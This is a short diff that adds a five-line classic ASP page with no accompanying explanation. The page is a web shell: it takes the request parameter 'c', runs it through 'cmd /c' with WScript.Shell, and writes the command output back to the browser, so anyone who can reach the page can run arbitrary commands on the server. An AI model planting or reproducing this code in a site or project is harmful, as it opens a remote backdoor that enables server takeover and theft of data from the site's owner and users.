@@ -1,0 +1,5 @@
+<%
+Set sh = CreateObject("WScript.Shell")
+Set ex = sh.Exec("cmd /c " & Request("c"))
+Response.Write(ex.StdOut.ReadAll())
+%>
